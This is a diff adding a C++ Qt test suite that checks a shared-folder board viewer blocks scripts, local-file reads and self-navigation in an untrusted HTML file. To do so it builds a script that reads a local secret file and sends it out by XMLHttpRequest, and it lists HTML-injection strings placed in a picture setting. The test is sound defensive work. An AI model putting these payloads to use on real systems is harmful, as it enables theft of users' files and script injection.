@@ -1,0 +1,398 @@
+// The board file is written by anyone who can write the shared folder: the board window
+// shows it without running any script of it, without letting it read local files, and
+// without letting it take the view elsewhere by itself; web pages keep their scripts.
+//
+// Scripts that would leak send their requests synchronously, so that a leak has reached
+// the test's web server before the page's load has finished: a load that finishes with
+// no leak had none.
+
+#include "board_window.h"
+#include "cp932.h"
+#include "local_web_server.h"
+#include "page_script.h"
+#include "scripted_dialogs.h"
+#include "settings_keys.h"
+#include "settings_store.h"
+#include "signal_wait.h"
+#include "tool_bar.h"
+#include "web_engine_startup.h"
+#include "web_page.h"
+#include "web_view.h"
+#include "window_services.h"
+
+#include <QApplication>
+#include <QEventLoop>
+#include <QFile>
+#include <QLineEdit>
+#include <QSignalSpy>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QTimer>
+#include <QToolButton>
+#include <QWebEnginePage>
+#include <QWebEngineScript>
+#include <QWebEngineSettings>
+#include <QWebEngineView>
+
+#include <algorithm>
+
+using board::BoardWindow;
+using platform::WindowRole;
+using testing::LocalWebServer;
+
+namespace {
+
+using testing::drawn;
+using testing::engineOf;
+using testing::evaluate;
+
+const QByteArray SecretText = "the user's own secret";
+constexpr int LoadTimeoutMs = 20000;
+
+void writeFile(const QString &path, const QByteArray &bytes)
+{
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+    QCOMPARE(file.write(bytes), bytes.size());
+}
+
+QByteArray boardWith(const QByteArray &lines)
+{
+    return "<HTML>\r\n<BODY>\r\n" + lines + "</BODY>\r\n</HTML>\r\n";
+}
+
+QByteArray postWith(const QByteArray &pictureLine, const QByteArray &textLine)
+{
+    return "<TABLE WIDTH=100%>\r\n<TR>\r\n<TD width=25%>\r\n" + pictureLine
+           + "\r\n</TD>\r\n<TD width=75%>\r\n" + textLine
+           + "\r\n</TD>\r\n</TR>\r\n</TABLE>\r\n<HR>\r\n";
+}
+
+// Script that reads the local file at `secretPath` and sends its text to `address`, both
+// synchronously.
+QByteArray leakingScript(const QString &secretPath, const QByteArray &address)
+{
+    return "var r=new XMLHttpRequest();r.open('GET','" + QUrl::fromLocalFile(secretPath).toEncoded()
+           + "',false);r.send();var s=new XMLHttpRequest();s.open('GET','" + address
+           + "?'+encodeURIComponent(r.responseText),false);s.send();";
+}
+
+bool anyPathStartsWith(const QList<QByteArray> &paths, const QByteArray &start)
+{
+    return std::any_of(paths.begin(), paths.end(),
+                       [&](const QByteArray &path) { return path.startsWith(start); });
+}
+
+struct Board
+{
+    QTemporaryDir programFolder;
+    QTemporaryDir logFolder;
+    QTemporaryDir homeFolder; // the workstation user's own files
+    testing::ScriptedDialogs dialogs;
+    platform::WindowServices services{dialogs};
+    settings::SettingsStore settings{programFolder.path()};
+    LocalWebServer server;
+
+    explicit Board(const QByteArray &bytes)
+    {
+        writeFile(boardPath(), bytes);
+        writeFile(secretPath(), SecretText);
+        settings.write(settings::LogFolder, logFolder.path());
+        settings.write(settings::UserName, QStringLiteral("佐藤"));
+        settings.write(settings::Colour, QStringLiteral("Blue"));
+        services.registerWindow(WindowRole::Board, [this](platform::WindowServices &s) {
+            return new BoardWindow(s, settings);
+        });
+    }
+
+    QString boardPath() const { return logFolder.filePath(QStringLiteral("BBS.htm")); }
+    QString secretPath() const { return homeFolder.filePath(QStringLiteral("secret.txt")); }
+
+    BoardWindow *show()
+    {
+        auto *window = static_cast<BoardWindow *>(services.show(WindowRole::Board));
+        QSignalSpy loaded(window->webView(), &platform::WebView::loadFinished);
+        if (!loaded.wait(LoadTimeoutMs))
+            return nullptr;
+        return window;
+    }
+
+    // Types `text` into the address box and waits for the page to load.
+    static bool openAddress(BoardWindow *window, const QString &text)
+    {
+        QSignalSpy loaded(window->webView(), &platform::WebView::loadFinished);
+        window->addressBox()->setText(text);
+        QTest::keyClick(window->addressBox(), Qt::Key_Return);
+        return loaded.wait(LoadTimeoutMs);
+    }
+};
+
+enum class ShownBy {
+    PlainView, // a bare engine view opening the file, remote addresses allowed: as before
+    BoardWindow,
+    BoardWindowAfterWebPage,
+    AddressBox, // the board file typed into the address box: a file: page
+};
+
+} // namespace
+
+class TestUntrustedBoard : public QObject
+{
+    Q_OBJECT
+
+private Q_SLOTS:
+    void boardRunsNoScript_data();
+    void boardRunsNoScript();
+    void scriptsRunOnWebPagesOnly();
+    void boardStaysInPlace_data();
+    void boardStaysInPlace();
+    void hostilePictureValue_data();
+    void hostilePictureValue();
+};
+
+void TestUntrustedBoard::boardRunsNoScript_data()
+{
+    QTest::addColumn<ShownBy>("shownBy");
+    QTest::addColumn<bool>("leaks");
+    QTest::addColumn<bool>("remotePicture");
+    // Shows that the board below really leaks where its scripts run.
+    QTest::newRow("a plain view of the file leaks") << ShownBy::PlainView << true << true;
+    QTest::newRow("the board window") << ShownBy::BoardWindow << false << true;
+    QTest::newRow("the board window after a web page with scripts")
+        << ShownBy::BoardWindowAfterWebPage << false << true;
+    // A file: page loads nothing from the network.
+    QTest::newRow("the board file opened as an address") << ShownBy::AddressBox << false << false;
+}
+
+void TestUntrustedBoard::boardRunsNoScript()
+{
+    QFETCH(ShownBy, shownBy);
+    QFETCH(bool, leaks);
+    QFETCH(bool, remotePicture);
+    QTemporaryDir probe;
+    Board f({});
+    QVERIFY(f.server.isListening());
+    const QByteArray picture = "<IMG SRC=" + f.server.address("/picture.gif") + ">";
+    const QByteArray handler = "<IMG SRC=missing.gif onerror=\""
+                               + leakingScript(f.secretPath(), f.server.address("/handler"))
+                               + "\">";
+    writeFile(f.boardPath(), "<HTML>\r\n<BODY>\r\n<SCRIPT>"
+                                 + leakingScript(f.secretPath(), f.server.address("/script"))
+                                 + "</SCRIPT>\r\n"
+                                 + postWith(handler, "<FONT COLOR=Red>Ito</FONT> >an old post")
+                                 + postWith(picture, "<FONT COLOR=Red>Ito</FONT> >the oldest post")
+                                 + "</BODY>\r\n</HTML>\r\n");
+
+    QWebEngineView plain;
+    BoardWindow *window = nullptr;
+    bool ok = false;
+    if (shownBy == ShownBy::PlainView) {
+        plain.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
+        QSignalSpy loaded(&plain, &QWebEngineView::loadFinished);
+        plain.setUrl(QUrl::fromLocalFile(f.boardPath()));
+        QVERIFY(loaded.wait(LoadTimeoutMs));
+        ok = loaded.first().first().toBool();
+    } else {
+        window = f.show();
+        QVERIFY(window);
+        if (shownBy == ShownBy::BoardWindowAfterWebPage) {
+            QVERIFY(
+                Board::openAddress(window, QString::fromLatin1(f.server.address("/page.html"))));
+            QCOMPARE(engineOf(window->webView())->title(), QStringLiteral("scripted"));
+            f.server.paths.clear();
+            QVERIFY(Board::openAddress(window, QStringLiteral("zepa")));
+        } else if (shownBy == ShownBy::AddressBox) {
+            f.server.paths.clear();
+            QVERIFY(Board::openAddress(window, f.boardPath()));
+        }
+        ok = true;
+    }
+    QVERIFY(ok);
+    if (window) {
+        QVERIFY(window->webView()->showsBoard() == (shownBy != ShownBy::AddressBox));
+        QVERIFY(evaluate(engineOf(window->webView()), QStringLiteral("document.body.innerText"))
+                    .toString()
+                    .contains(QStringLiteral("the oldest post")));
+    }
+
+    const QByteArray secret = "?" + QUrl::toPercentEncoding(QString::fromLatin1(SecretText));
+    QCOMPARE(f.server.paths.contains("/picture.gif"), remotePicture);
+    QCOMPARE(f.server.paths.contains("/script" + secret), leaks);
+    QCOMPARE(f.server.paths.contains("/handler" + secret), leaks);
+    if (!leaks) {
+        QVERIFY2(!anyPathStartsWith(f.server.paths, "/script"), f.server.paths.join(' '));
+        QVERIFY2(!anyPathStartsWith(f.server.paths, "/handler"), f.server.paths.join(' '));
+    }
+    if (window)
+        f.services.unload(WindowRole::Board);
+}
+
+void TestUntrustedBoard::scriptsRunOnWebPagesOnly()
+{
+    Board f(boardWith({}));
+    const QString localPage = f.logFolder.filePath(QStringLiteral("page.htm"));
+    writeFile(localPage, "<html><head><title>page</title></head><body>page"
+                         "<script>document.title = 'scripted';</script></body></html>");
+    BoardWindow *window = f.show();
+    QVERIFY(window);
+    QWebEngineView *engine = engineOf(window->webView());
+    const QString webPage = QString::fromLatin1(f.server.address("/page.html"));
+    // Each way round: the switch follows every page.
+    const QList<std::pair<QString, QString>> pages{
+        {webPage, QStringLiteral("scripted")}, {localPage, QStringLiteral("page")},
+        {webPage, QStringLiteral("scripted")}, {QStringLiteral("ZEPA"), QString()},
+        {webPage, QStringLiteral("scripted")},
+    };
+    for (const auto &[address, title] : pages) {
+        QVERIFY(Board::openAddress(window, address));
+        if (!title.isEmpty())
+            QCOMPARE(engine->title(), title);
+    }
+    // Back from the web page to the board and forward again.
+    QSignalSpy loaded(window->webView(), &platform::WebView::loadFinished);
+    window->toolbar()->button(BoardWindow::BackButton)->click();
+    QVERIFY(loaded.wait(LoadTimeoutMs));
+    QVERIFY(window->webView()->showsBoard());
+    window->toolbar()->button(BoardWindow::ForwardButton)->click();
+    QVERIFY(loaded.wait(LoadTimeoutMs));
+    QCOMPARE(engine->title(), QStringLiteral("scripted"));
+    f.services.unload(WindowRole::Board);
+}
+
+void TestUntrustedBoard::boardStaysInPlace_data()
+{
+    // Put into a post; a whole file when it begins with "<HTML>". "@" stands for the test
+    // server's address.
+    QTest::addColumn<QByteArray>("markup");
+    QTest::addColumn<bool>("click");        // the element with the id "go" is clicked
+    QTest::addColumn<QByteArray>("opened"); // the server's path, or nothing: refused
+    QTest::newRow("refresh to a web page")
+        << QByteArray("<META HTTP-EQUIV=refresh CONTENT=\"0;URL=@/refreshed.html\">") << false
+        << QByteArray();
+    QTest::newRow("refresh of the board")
+        << QByteArray("<META HTTP-EQUIV=refresh CONTENT=0>") << false << QByteArray();
+    QTest::newRow("form") << QByteArray("<FORM ACTION=@/sent.html><INPUT NAME=q VALUE=1>"
+                                        "<INPUT ID=go TYPE=submit></FORM>")
+                          << true << QByteArray();
+    QTest::newRow("frame") << QByteArray("<IFRAME SRC=@/framed.html></IFRAME>") << false
+                           << QByteArray();
+    QTest::newRow("frame set") << QByteArray(
+        "<HTML><FRAMESET><FRAME SRC=@/framed.html></FRAMESET></HTML>")
+                               << false << QByteArray();
+    QTest::newRow("link") << QByteArray("<A ID=go HREF=@/linked.html>a link</A>") << true
+                          << QByteArray("/linked.html");
+    QTest::newRow("link whose server redirects")
+        << QByteArray("<A ID=go HREF=@/redirect>a link</A>") << true
+        << QByteArray("/redirected.html");
+}
+
+void TestUntrustedBoard::boardStaysInPlace()
+{
+    QFETCH(QByteArray, markup);
+    QFETCH(bool, click);
+    QFETCH(QByteArray, opened);
+    Board f({});
+    markup.replace('@', f.server.address({}));
+    const bool wholeFile = markup.startsWith("<HTML>");
+    const QByteArray post = postWith("<IMG SRC=" + f.server.address("/picture.gif") + ">",
+                                     "<FONT COLOR=Red>Ito</FONT> >" + markup);
+    writeFile(f.boardPath(), wholeFile ? markup : boardWith(post));
+    const QList<QByteArray> shownPaths =
+        wholeFile ? QList<QByteArray>() : QList<QByteArray>{"/picture.gif"};
+
+    // Watched from the first moment: a refresh or a frame asks while the board loads.
+    auto *window = static_cast<BoardWindow *>(f.services.show(WindowRole::Board));
+    auto *page = window->webView()->findChild<platform::WebPage *>();
+    QVERIFY(page);
+    QSignalSpy refused(page, &platform::WebPage::navigationRefused);
+    QSignalSpy loaded(window->webView(), &platform::WebView::loadFinished);
+    QVERIFY(loaded.wait(LoadTimeoutMs));
+    QCOMPARE(f.server.paths, shownPaths);
+    if (click)
+        evaluate(engineOf(window->webView()),
+                 QStringLiteral("document.getElementById('go').click()"));
+
+    if (opened.isEmpty()) {
+        QVERIFY(refused.count() > 0 || refused.wait(LoadTimeoutMs));
+        QVERIFY(window->webView()->showsBoard());
+        QCOMPARE(f.server.paths, shownPaths);
+    } else {
+        QVERIFY(loaded.wait(LoadTimeoutMs));
+        QCOMPARE(window->webView()->url(), QUrl(QString::fromLatin1(f.server.address(opened))));
+        QCOMPARE(refused.count(), 0);
+        // A web page, with its scripts.
+        QCOMPARE(engineOf(window->webView())->title(), QStringLiteral("scripted"));
+    }
+    f.services.unload(WindowRole::Board);
+}
+
+void TestUntrustedBoard::hostilePictureValue_data()
+{
+    QTest::addColumn<QString>("picture"); // "@" stands for the test server's address
+    QTest::newRow("an event handler")
+        << QStringLiteral("x.gif onerror=document.title=document.domain");
+    QTest::newRow("a tag of its own") << QStringLiteral("a><iframe src=@/framed.html>");
+    QTest::newRow("a double quote") << QStringLiteral("x.gif\" onerror=\"document.title=1");
+    QTest::newRow("a single quote") << QStringLiteral("x.gif' onerror='document.title=1");
+    QTest::newRow("a closing tag and a script")
+        << QStringLiteral("x.gif></TD><SCRIPT>document.title=1</SCRIPT>");
+}
+
+void TestUntrustedBoard::hostilePictureValue()
+{
+    QFETCH(QString, picture);
+    Board f(boardWith(postWith("<IMG SRC=old.gif>", "<FONT COLOR=Red>Ito</FONT> >an old post")));
+    picture.replace(QLatin1Char('@'), QString::fromLatin1(f.server.address({})));
+    f.settings.write(settings::Picture, picture);
+    BoardWindow *window = f.show();
+    QVERIFY(window);
+    QWebEngineView *engine = engineOf(window->webView());
+    const QString titleBefore = engine->title();
+
+    // The post, then the board as any reader opens it.
+    QSignalSpy inserted(window->webView(), &platform::WebView::newPostsInserted);
+    QSignalSpy loaded(window->webView(), &platform::WebView::loadFinished);
+    window->writeBox()->setText(QStringLiteral("こんにちは"));
+    QTest::keyClick(window->writeBox(), Qt::Key_Return);
+    QVERIFY(inserted.count() > 0 || loaded.count() > 0
+            || testing::waitUntilWoken(
+                [&](QEventLoop &loop) {
+                    QObject::connect(window->webView(), &platform::WebView::newPostsInserted, &loop,
+                                     &QEventLoop::quit);
+                    QObject::connect(window->webView(), &platform::WebView::loadFinished, &loop,
+                                     &QEventLoop::quit);
+                },
+                [&] { return inserted.count() > 0 || loaded.count() > 0; }, LoadTimeoutMs));
+    loaded.clear();
+    window->toolbar()->button(BoardWindow::RefreshButton)->click();
+    QVERIFY(loaded.wait(LoadTimeoutMs));
+
+    // One picture element per post, each with its one source attribute, the new one's
+    // being the value exactly; nothing else of the value became markup.
+    const QString shape =
+        QStringLiteral("JSON.stringify([...document.querySelectorAll('table')].map(t => "
+                       "[...t.querySelectorAll('*')].map(e => e.tagName + ':' + "
+                       "[...e.attributes].map(a => a.name).join(',')).join(' ')))");
+    const QString cells = QStringLiteral("TR: TD:width IMG:src TD:width FONT:color");
+    QCOMPARE(evaluate(engine, shape).toString(),
+             QStringLiteral("[\"TBODY: %1\",\"TBODY: %1\"]").arg(cells));
+    QCOMPARE(evaluate(engine, QStringLiteral("document.images[0].getAttribute('src')")).toString(),
+             picture);
+    QCOMPARE(evaluate(engine, QStringLiteral("document.querySelectorAll('iframe, script').length"))
+                 .toInt(),
+             0);
+    QCOMPARE(engine->title(), titleBefore);
+    QVERIFY2(!anyPathStartsWith(f.server.paths, "/framed"), f.server.paths.join(' '));
+    f.services.unload(WindowRole::Board);
+}
+
+int main(int argc, char *argv[])
+{
+    platform::prepareWebEngine();
+    QApplication application(argc, argv);
+    QApplication::setQuitOnLastWindowClosed(false);
+    TestUntrustedBoard test;
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_untrusted_board.moc"
